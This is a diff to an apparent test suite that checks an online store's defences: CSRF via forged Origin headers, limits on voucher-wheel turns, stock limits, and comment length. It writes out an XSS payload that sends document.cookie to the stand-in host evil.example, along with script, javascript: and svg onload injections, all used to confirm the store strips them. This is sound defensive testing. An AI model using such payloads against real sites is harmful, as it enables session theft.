@@ -2,6 +2,7 @@
 // Attacks on the store, each tried first, and what the store does instead.
 import crypto from 'node:crypto';
 
+import { SPIN_TURNS_PER_ADDRESS } from '../StorePages';
 import { DEMO_EMAIL, DEMO_PASSWORD, StoreHarness, type Shopper } from './support/StoreHarness';
 
 type Json = Record<string, unknown>;
@@ -82,6 +83,154 @@ describe('social sign-in', () => {
   });
 });
 
+describe('requests of other origins', () => {
+  const form = (operation: string, fields: Record<string, string>, headers: Record<string, string>) =>
+    store.raw(`${store.base}index.php?route=webservices/api&method=${operation}&iso_code=tr-tr`, new URLSearchParams(fields).toString(), {
+      'content-type': 'application/x-www-form-urlencoded', ...headers,
+    });
+  const address = JSON.stringify({
+    firstname: 'Eve', lastname: 'Saldırgan', company: '', mobile_no: '5551112233', address_1: 'Tuzak Sok. 1', address_2: '',
+    city: 'Kadıköy', postcode: '34710', country: '1', state: '6', alias: '',
+  });
+
+  test('a form auto-submitted by a page of another site or port cannot use the session cookie', async () => {
+    await start();
+    const victim = await store.signIn();
+    const cookie = `OCSESSID=${victim.session}; PHPSESSID=${victim.session}; default=${victim.session}`;
+    const addresses = () => db().get("SELECT COUNT(*) AS n FROM addresses WHERE address_1 = 'Tuzak Sok. 1'")?.n;
+    const port = Number(new URL(store.base).port);
+    const otherPort = `http://127.0.0.1:${port + 1}`;
+    const senders: Record<string, string>[] = [
+      { origin: 'https://evil.example', 'sec-fetch-site': 'cross-site' },
+      { origin: otherPort, 'sec-fetch-site': 'same-site' },
+      { origin: otherPort },
+      { origin: 'null', 'sec-fetch-site': 'cross-site' },
+      { 'sec-fetch-site': 'same-site' },
+    ];
+    for (const headers of senders) {
+      // The attacker binds a fingerprint id of their choosing to the victim's account, and adds an address.
+      const bind = await form('appMapEmailWithUUID', { email_id: DEMO_EMAIL, unique_id: 'attacker-device', status: '1' }, { cookie, ...headers });
+      expect([headers, bind.json]).toEqual([headers, expect.objectContaining({ status: 'error', message: expect.stringContaining('başka bir siteden') })]);
+      await form('appAddAddress', { user_email: DEMO_EMAIL, shipping_address: address }, { cookie, ...headers });
+    }
+    expect(db().get('SELECT COUNT(*) AS n FROM device_logins')?.n).toBe(0);
+    expect(addresses()).toBe(0);
+    // So the chosen id hands out no session.
+    expect((await store.call('appLoginViaEmail', { unique_id: 'attacker-device', email_id: DEMO_EMAIL })).json).toMatchObject({ status: 'error', session_data: '' });
+  });
+
+  test('the apps keep working: session in the form (devices), or the cookie from the store’s own origin', async () => {
+    await start();
+    const customer = await store.signIn();
+    const cookie = `OCSESSID=${customer.session}`;
+    const own = new URL(store.base);
+    const bind = (unique: string, fields: Record<string, string>, headers: Record<string, string>) =>
+      form('appMapEmailWithUUID', { email_id: DEMO_EMAIL, unique_id: unique, status: '1', ...fields }, headers);
+    const cases: [string, Record<string, string>, Record<string, string>][] = [
+      ['a device: no Origin, the session in the form', { session_data: customer.session }, {}],
+      ['the web app: its own origin, cookie and form', { session_data: customer.session }, { cookie, origin: own.origin, 'sec-fetch-site': 'same-origin' }],
+      ['a store page in the app: its own origin, the cookie alone', {}, { cookie, origin: own.origin, 'sec-fetch-site': 'same-origin' }],
+      ['the store reached under another name', {}, { cookie, origin: `http://localhost:${own.port}`, host: `localhost:${own.port}` }],
+    ];
+    for (const [about, fields, headers] of cases) {
+      expect([about, (await bind(about, fields, headers)).json.status]).toEqual([about, 'success']);
+    }
+    expect(db().get('SELECT COUNT(*) AS n FROM device_logins')?.n).toBe(cases.length);
+  });
+});
+
+describe('store HTML on the app’s origin', () => {
+  const STEAL = `<img src="x" onerror="fetch('https://evil.example/?'+document.cookie+localStorage.length)">`;
+
+  test('product and information pages keep the formatting of store HTML, never its scripts', async () => {
+    await start();
+    db().run('UPDATE products SET description_tr = ? WHERE id = 30', `<p>Güzel <b>bir</b> ürün</p>${STEAL}<script>alert(1)</script><a href="javascript:alert(2)">tıkla</a>`);
+    db().run('UPDATE information SET body_tr = ? WHERE id = 1', `<h2>Hakkımızda</h2>${STEAL}<iframe src="https://evil.example/"></iframe><svg onload="alert(3)"></svg>`);
+    for (const path of ['index.php?route=product/product&product_id=30', 'index.php?route=information/information&information_id=1']) {
+      const page = await store.raw(`${store.base}${path}`, '', {}, 'GET');
+      expect(page.status).toBe(200);
+      expect(page.text).not.toMatch(/onerror|onload|javascript:|<iframe|<svg|alert/i);
+      expect(page.text).not.toContain('evil.example');
+      expect(page.text).toMatch(/<p>Güzel <b>bir<\/b> ürün<\/p>|<h2>Hakkımızda<\/h2>/);
+    }
+  });
+
+  test('every answer carries the content policy: own scripts only, framed only by the store, no type guessing', async () => {
+    await start();
+    const visitor = await store.add(nobody, product(), 1);
+    const answers = [
+      await store.raw(`${store.base}index.php?route=product/product&product_id=30`, '', {}, 'GET'),
+      await store.raw(`${store.base}index.php?route=information/information&information_id=1`, '', {}, 'GET'),
+      await store.raw(`${store.base}/index.php?route=webservices/api&method=appSpinWin&version=1.8`, '', {}, 'GET'),
+      await store.raw(`${store.base}index.php?route=webservices/api&method=appGetPaymentMethods`, `session_data=${visitor.session}`, { 'content-type': 'application/x-www-form-urlencoded' }),
+      await store.raw(`${store.base}`, '', {}, 'GET'),
+      await store.call('appGetCartDetails', {}, visitor),
+    ];
+    for (const a of answers) {
+      expect(a.headers['content-security-policy']).toBe("script-src 'self'; frame-ancestors 'self'");
+      expect(a.headers['x-content-type-options']).toBe('nosniff');
+    }
+    // The wheel's page runs its script from the store's own origin.
+    const wheel = answers[2].text;
+    expect(wheel).not.toMatch(/<script>/);
+    const src = /<script src="([^"]+)"><\/script>/.exec(wheel)?.[1] ?? '';
+    expect(src.startsWith('/index.php?')).toBe(true);
+    const script = await store.raw(`${store.base}${src.slice(1)}`, '', {}, 'GET');
+    expect([script.status, script.contentType]).toEqual([200, 'text/javascript; charset=utf-8']);
+    expect(script.text).toContain('is_wheel_used');
+  });
+});
+
+describe('stock', () => {
+  /** A product with one option of several values, `stock` in stock, and two of its combinations. */
+  function optionProduct(stock: number): { id: string; lines: { id: string; selected_value_id: string }[][]; combinations: string[] } {
+    const row = db().get(
+      `SELECT p.id, o.id AS option_id FROM products p JOIN options o ON o.product_id = p.id
+       WHERE p.allow_out_of_stock = 0 AND p.minimum = 1 AND (SELECT COUNT(*) FROM options x WHERE x.product_id = p.id) = 1
+       AND (SELECT COUNT(*) FROM option_values v WHERE v.option_id = o.id) >= 2 ORDER BY p.id LIMIT 1`,
+    );
+    if (!row) throw new Error('no such product in the seed');
+    db().run('UPDATE products SET quantity = ? WHERE id = ?', stock, row.id);
+    const values = db().all('SELECT id FROM option_values WHERE option_id = ? ORDER BY sort LIMIT 2', row.option_id);
+    return {
+      id: String(row.id),
+      lines: values.map((v) => [{ id: String(row.option_id), selected_value_id: String(v.id) }]),
+      combinations: values.map((v) => String(v.id)),
+    };
+  }
+  const bagLines = async (s: Shopper) =>
+    ((await store.call('appGetCartDetails', {}, s)).json.products as Json[]).map((p) => [p.product_id, p.id_product_attribute, p.quantity, p.stock]);
+
+  test('two option lines of 12 with 12 in stock do not make one order of 24', async () => {
+    await start();
+    const p = optionProduct(24);
+    let customer = await store.add(await store.signIn(), p.id, 12, p.lines[0]);
+    customer = await store.add(customer, p.id, 12, p.lines[1]);
+    await addAddress(customer);
+    // Others bought meanwhile: each line alone is within the stock, the two together are not.
+    db().run('UPDATE products SET quantity = 12 WHERE id = ?', p.id);
+    expect(await bagLines(customer)).toEqual([[p.id, p.combinations[0], '12', false], [p.id, p.combinations[1], '12', false]]);
+    expect(await order(customer)).toMatchObject({ status: 'error', message: expect.stringContaining('yalnızca 12 adet') });
+    expect(db().get('SELECT quantity FROM products WHERE id = ?', p.id)?.quantity).toBe(12);
+    expect(db().get('SELECT COUNT(*) AS n FROM orders')?.n).toBe(0);
+  });
+
+  test('signing in brings the visitor’s bag along only as far as the stock allows', async () => {
+    await start();
+    const p = optionProduct(12);
+    const plain = product();
+    const customer = await store.add(await store.signIn(), p.id, 12, p.lines[0]);
+    await addAddress(customer);
+    const visitor = await store.add(await store.add(nobody, p.id, 12, p.lines[1]), plain, 2);
+    const signedIn = await store.call('appLogin', { email: DEMO_EMAIL, password: DEMO_PASSWORD, session_data: visitor.session }, visitor);
+    expect(signedIn.json).toMatchObject({ status: 'success', message: expect.stringContaining('stoka göre azaltıldı') });
+    const merged = { session: String(signedIn.json.session_data), email: DEMO_EMAIL };
+    expect(await bagLines(merged)).toEqual([[p.id, p.combinations[0], '12', true], [plain, '0', '2', true]]);
+    expect((await order(merged)).status).toBe('success');
+    expect(db().get('SELECT quantity FROM products WHERE id = ?', p.id)?.quantity).toBe(0);
+  });
+});
+
 describe('shared bag links', () => {
   test("a recipient's guest checkout stays out of the sharer's reach", async () => {
     await start();
@@ -125,14 +274,38 @@ describe('the wheel', () => {
       'content-type': 'application/x-www-form-urlencoded', ...(session ? { cookie: `OCSESSID=${session}` } : {}),
     });
 
-  test('gives nothing to anonymous turns and one turn a day to a shopper', async () => {
+  test('many fresh sessions from one client get a few turns a day, not a voucher each', async () => {
     await start();
     const before = Number(db().get('SELECT COUNT(*) AS n FROM vouchers')?.n);
-    for (let i = 0; i < 20; i++) expect((await spin()).json).toMatchObject({ segment: -1, code: '' });
-    const shopper = await store.add(nobody, product(), 1);
-    expect((await spin(shopper.session)).json.segment).toBeGreaterThanOrEqual(0);
-    for (let i = 0; i < 5; i++) expect((await spin(shopper.session)).json).toMatchObject({ segment: -1, code: '', message: expect.stringContaining('bugün') });
-    expect(Number(db().get('SELECT COUNT(*) AS n FROM vouchers')?.n)).toBeLessThanOrEqual(before + 1);
+    // Each bag may turn once: a client that makes itself a new one for every turn.
+    const turns = [];
+    for (let i = 0; i < 20; i++) turns.push((await spin((await store.add(nobody, product(), 1)).session)).json);
+    turns.push(...await Promise.all(Array.from({ length: 5 }, () => spin().then((a) => a.json))));
+    const taken = turns.filter((t) => Number(t.segment) >= 0);
+    expect(taken).toHaveLength(SPIN_TURNS_PER_ADDRESS);
+    for (const t of turns.slice(SPIN_TURNS_PER_ADDRESS)) expect(t).toMatchObject({ segment: -1, code: '', message: expect.stringContaining('bu bağlantıdan') });
+    expect(Number(db().get('SELECT COUNT(*) AS n FROM vouchers')?.n)).toBeLessThanOrEqual(before + SPIN_TURNS_PER_ADDRESS);
+  });
+
+  test('a first visit spins: it gets a session and a bag, and a won voucher serves that bag', async () => {
+    await start();
+    const first = await spin();
+    expect(first.json.segment).toBeGreaterThanOrEqual(0);
+    const visitor: Shopper = { session: String(first.json.session_data), email: '' };
+    expect(visitor.session).toMatch(/^[a-f0-9]{32}$/);
+    // The same bag turns once a day; so does a customer, whose turns count the bags that became theirs.
+    expect((await spin(visitor.session)).json).toMatchObject({ segment: -1, session_data: '', message: expect.stringContaining('bugün') });
+    expect((await store.call('appGetCartDetails', {}, visitor)).json).toMatchObject({ status: 'success', cart_id: visitor.session });
+    const customer = await store.signIn(visitor);
+    expect((await spin(customer.session)).json).toMatchObject({ segment: -1, message: expect.stringContaining('bugün') });
+    // A prize as such a turn makes it: bound to the new bag, and it goes along at sign-in.
+    const other = await spin();
+    const owner = `s:${String(other.json.session_data)}`;
+    db().run("INSERT INTO vouchers VALUES ('CARKILK', 'Çark', 'Wheel', NULL, 5000, 30000, '2099-01-01', 1, ?, 10000, 0)", owner);
+    const newcomer = await store.add({ session: String(other.json.session_data), email: '' }, product(40000), 1);
+    expect(newcomer.session).toBe(String(other.json.session_data));
+    const applied = await store.call('appApplyVoucher', { user_type: '', request_type: 'add_voucher', voucher: 'CARKILK' }, newcomer);
+    expect(applied.json).toMatchObject({ status: 'success', vouchers: [expect.objectContaining({ id: 'CARKILK', value: '-50,00 TL' })] });
   });
 
   test('a won voucher serves only its own bag, from a minimum, with a ceiling', async () => {
@@ -202,6 +375,34 @@ describe('the card payment page', () => {
     expect(paid.status).toBe(303);
     const placed = db().get('SELECT snapshot FROM orders');
     expect((JSON.parse(String(placed?.snapshot)) as { lines: { quantity: number }[] }).lines[0].quantity).toBe(40);
+  });
+
+  test('one comment limit for the in-app order and the card page, refused in the store’s words', async () => {
+    await start();
+    const limit = 'x'.repeat(1999) + '\r\n';
+    const cases: [string, string, string][] = [
+      ['tr-tr', 'x'.repeat(100_000), 'Sipariş notu en fazla 2000 karakter olabilir.'],
+      ['en-gb', 'x'.repeat(2001), 'The order comment may be at most 2000 characters long.'],
+    ];
+    // In the app: the order is refused, and nothing is kept.
+    const customer = await store.add(await store.signIn(), product(), 2);
+    await addAddress(customer);
+    for (const [iso, comment, refusal] of cases) {
+      const due = Number((await store.call('appCheckout', { id_billing_address: '', id_shipping_address: '', shipping_method: 'pickup' }, { ...customer, iso })).json.total_cost);
+      const a = await store.call('appCreateOrder', { payment_info: paymentInfo('cod', due), order_message: comment }, { ...customer, iso });
+      expect(a.json).toMatchObject({ status: 'error', message: refusal, order_id: 0 });
+    }
+    expect(db().get('SELECT COUNT(*) AS n FROM orders')?.n).toBe(0);
+    // The card page refuses the same comments, and takes one at the limit (a CR LF line break counts once).
+    const abroadCustomer = await abroad();
+    for (const [iso, comment, refusal] of [...cases, ['tr-tr', limit, '']]) {
+      const url = `${store.base}index.php?route=webservices/api&method=appGetPaymentMethods&version=1.8&iso_code=${iso}&id_currency=TRY`;
+      const body = new URLSearchParams({ session_data: abroadCustomer.session, email: abroadCustomer.email, order_message: comment, iso_code: iso }).toString();
+      const page = await store.raw(url, body, { 'content-type': 'application/x-www-form-urlencoded' });
+      const token = /name="token" value="([a-z0-9]+)"/.exec(page.text)?.[1] ?? '';
+      expect([iso, token !== '', refusal === '' || page.text.includes(refusal)]).toEqual([iso, refusal === '', true]);
+    }
+    expect(db().get('SELECT comment FROM payment_tokens')?.comment).toBe(limit);
   });
 
   test('the completion page shows only the shopper’s own order', async () => {
